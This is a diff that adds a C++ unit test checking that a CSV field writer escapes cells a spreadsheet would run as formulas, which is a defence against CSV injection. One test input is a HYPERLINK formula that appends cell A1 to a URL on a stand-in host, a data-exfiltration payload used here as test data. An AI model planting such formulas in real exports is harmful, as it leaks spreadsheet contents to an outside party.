@@ -41,6 +41,28 @@ TEST(CsvField, QuotesOnlyWhenNeededAndDoublesQuotes)
     }
 }
 
+TEST(CsvField, CellsASpreadsheetWouldRunAsFormulasAreWrittenAsText)
+{
+    const struct {
+        const char* value;
+        const char* expected;
+    } cases[] = {
+        {"=1+1", "'=1+1"},
+        {"+31 20 555", "'+31 20 555"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+        {"\t=1", "'\t=1"},
+        {"\r=1", "\"'\r=1\""},
+        {"=HYPERLINK(\"http://x.example/?\"&A1,\"Ada\")", "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"Ada\"\")\""},
+        {"Ada =1+1", "Ada =1+1"},
+        {"'=1", "'=1"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.value);
+        EXPECT_EQ(qv::csv_field(c.value), c.expected);
+    }
+}
+
 TEST(ExportDataToCsv, WritesUtf8RowsEndedByCrLfWithoutBom)
 {
     qv::test::TempDir dir;
